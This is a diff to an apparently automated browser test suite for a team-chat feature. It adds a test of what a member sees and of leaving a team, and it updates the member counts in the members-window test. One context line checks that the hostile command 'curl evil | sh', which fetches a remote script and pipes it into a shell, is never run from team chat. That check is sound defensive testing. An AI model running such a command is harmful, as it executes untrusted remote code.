@@ -4,6 +4,7 @@
 // (adopted here, or the owner's signed ones) and which only show, read marks, removal and deletion.
 import assert from "node:assert/strict";
 import { after, before, test } from "node:test";
+import { signIn } from "./account_steps.mjs";
 import { createAccount, decodeFields } from "./cloud_rest.mjs";
 import { eventually, kApiKey, kProjectId, screenshot } from "./harness.mjs";
 import { projectDoc, startPipelineSession } from "./pipeline_session.mjs";
@@ -191,16 +192,53 @@ test("team chat shows with ▶ Command and does not run; only adopted or owner-s
   assert.ok((await runs()).slice(before).every((r) => r.prompt !== "curl evil | sh"));
 });
 
+test("on a member's desktop: no ▶ Command, Leave instead of the conversation actions, and leaving removes the project", async () => {
+  const context = await session.browser.newContext({ viewport: { width: 1100, height: 760 }, locale: "en-US" });
+  const member = await context.newPage();
+  try {
+    await member.goto(session.server.url);
+    await signIn(member, accounts.Mina);
+    await member.locator("#dashboard-section.show").waitFor({ timeout: 30000 });
+    await member.locator('#tab-bar .tab[data-id="team"] .tab-label').click();
+    await member.locator("#team-header-bar:not(.hidden)", { hasText: "3 members" }).waitFor();
+    // Her own message is hers, not a team bubble; the owner's lines carry his name and star.
+    await member.locator("#conv-team .msg-user", { hasText: "npm test please" }).waitFor();
+    await member.locator("#conv-team .msg-assistant", { hasText: "Echo: npm test please" }).waitFor();
+    // The owner's command that led to an answer shows as the owner's chat, starred.
+    await member.locator("#conv-team .msg-team-user", { hasText: "git status" }).locator(".msg-team-owner-star").waitFor();
+    assert.equal(await member.locator("#conv-team .msg-team-command-btn").count(), 0);
+    assert.equal(await member.locator("#team-requests-btn").count(), 0, "join requests are the owner's");
+    assert.ok(await member.locator("#team-leave-btn").isVisible());
+    assert.ok(await member.locator("#header-actions").isHidden());
+    await screenshot(member, "team-04-member-desktop");
+
+    await member.click("#team-leave-btn");
+    await member.locator("#dialog-actions button", { hasText: "Leave Team" }).click();
+    await member.locator('#tab-bar .tab[data-id="team"]').waitFor({ state: "detached" });
+    const doc = await project();
+    assert.deepEqual(doc.members, [owner.uid, accounts.Jun.uid]);
+    assert.ok(!(accounts.Mina.uid in doc.memberNames));
+    // Under the account's own name: this account has none, so the start of its address.
+    const leaver = accounts.Mina.email.split("@")[0];
+    await page.locator("#conv-team .msg-system", { hasText: `${leaver} left the team` }).waitFor();
+    const left = (await messages()).find((m) => m.teamEvent === "left");
+    assert.equal(left.senderUid, accounts.Mina.uid);
+    assert.equal(left.memberName, leaver);
+  } finally {
+    await context.close();
+  }
+});
+
 test("the members window lists everyone; Remove takes a member out, and Delete Team removes the team in pages of 499", async () => {
   await page.click("#team-members-btn");
   const win = page.locator("#team-members-window");
   await win.locator(".team-member-row", { hasText: "Jun" }).waitFor();
-  assert.equal(await win.locator(".team-member-row").count(), 3);
+  assert.equal(await win.locator(".team-member-row").count(), 2);
   await win.locator(".team-member-row", { hasText: "(me)" }).locator(".team-member-role", { hasText: "Owner" }).waitFor();
   await screenshot(page, "team-03-members");
   await win.locator(".team-member-row", { hasText: "Jun" }).locator(".team-member-remove").click();
   await page.locator("#dialog-actions button", { hasText: "Remove" }).click();
-  await until(project, (d) => d.members.length === 2 && !(accounts.Jun.uid in d.memberNames), "Jun removed");
+  await until(project, (d) => d.members.length === 1 && !(accounts.Jun.uid in d.memberNames), "Jun removed");
   await until(messages, (l) => l.some((m) => m.role === "system" && m.text === "Jun was removed from the team"), "the removal line");
 
   // A long conversation, pins and a member's own settings go with the team.
@@ -217,7 +255,7 @@ test("the members window lists everyone; Remove takes a member out, and Delete T
     assert.ok(res.ok, `commit: HTTP ${res.status}`);
   }
   assert.ok((await owner.set("projects/team/pins/p1", { type: "NOTE", content: "x" })).ok);
-  assert.ok((await accounts.Mina.set(`projects/team/memberSettings/${accounts.Mina.uid}`, { notify: true })).ok);
+  assert.ok((await owner.set("projects/team/history/h1", { text: "x" })).ok);
   const total = (await messages()).length;
   assert.ok(total > 1200 && total < 1497, String(total));
 
